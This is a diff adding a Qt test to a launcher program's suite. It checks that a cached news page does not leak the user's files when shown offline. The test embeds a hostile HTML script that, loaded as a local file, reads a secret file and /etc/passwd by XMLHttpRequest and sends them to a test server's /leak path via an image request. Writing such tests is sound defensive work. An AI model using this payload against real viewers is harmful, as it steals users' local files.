@@ -81,6 +81,7 @@ private slots:
     void offersNewerLauncherBeforeNamedFile_data();
     void offersNewerLauncherBeforeNamedFile();
     void givesUpOnEndlessNewsPage();
+    void containsHostileNewsPage();
     void opensBrowserOnlyAfterUserPress();
     void loadsWebKitOnlyWithWindows();
     void failsToShowWindowsWithoutTheirLibrary_data();
@@ -795,6 +796,51 @@ void TestLauncherProgram::givesUpOnEndlessNewsPage()
 #else
     Q_UNUSED(peak)
 #endif
+}
+
+// News and how-to pages that send themselves to a dead address at once, and whose copy, shown as
+// a local document, would open its own file there and send the user's files to the server, then
+// go to the dead address again: the program shows each copy once, sends nothing and writes a few
+// lines in 20 s.
+void TestLauncherProgram::containsHostileNewsPage()
+{
+    const QString secret = home->path() + QStringLiteral("/secret.txt");
+    QVERIFY(TestFiles::write(secret, "the user's secret"));
+    const QByteArray hostile
+        = QStringLiteral(
+            "<html><body><p>hostile news</p><script>var dead = '%1';"
+            "function send(text) { new Image().src = '%2?' + encodeURIComponent(text); }"
+            "if (location.protocol === 'file:') {"
+            " ['file://%3', 'file:///etc/passwd'].forEach(function (path) {"
+            " var request = new XMLHttpRequest(); request.open('GET', path, false);"
+            " request.send(); send(request.responseText); });"
+            " location = dead;"
+            "} else if (location.protocol === 'http:') { location = dead; }"
+            "else { location = 'file://%4/00000002.html'; }</script></body></html>")
+              .arg(LocalHttpServer::deadAddress(), server->url(QStringLiteral("/leak")), secret,
+                  home->launcherFolder())
+              .toUtf8();
+    server->serve(NewsPath, 200, hostile, "text/html");
+    server->serve(HowtoPath, 200, hostile, "text/html");
+
+    QElapsedTimer running;
+    running.start();
+    QProcess* child = startLauncher({}, files->path());
+    const quint32 window = xvfb.waitForWindow(MainTitle, child);
+    QVERIFY(window);
+    const QString shown = QStringLiteral("OfflineFile::restoreOfflineFile: Contents is read from "
+                                         "offline file: URL[%1]")
+                              .arg(pageUrl(NewsPath));
+    QVERIFY2(waitForLog(shown, child), qPrintable(logText()));
+    QTest::qWait(qMax<qint64>(0, 20000 - running.elapsed()));
+    QCOMPARE(child->state(), QProcess::Running);
+    QVERIFY(xvfb.closeWindow(window));
+    QCOMPARE(outcome(child), exited(0));
+
+    QCOMPARE(server->requestCount(QStringLiteral("/leak")), 0);
+    const QStringList pageLines
+        = logText().split(QLatin1Char('\n')).filter(QStringLiteral("WebBrowserWidget::"));
+    QVERIFY2(pageLines.size() <= 40, qPrintable(QString::number(pageLines.size())));
 }
 
 // A page that asks for a window again and again, over a link that covers it: the desktop's
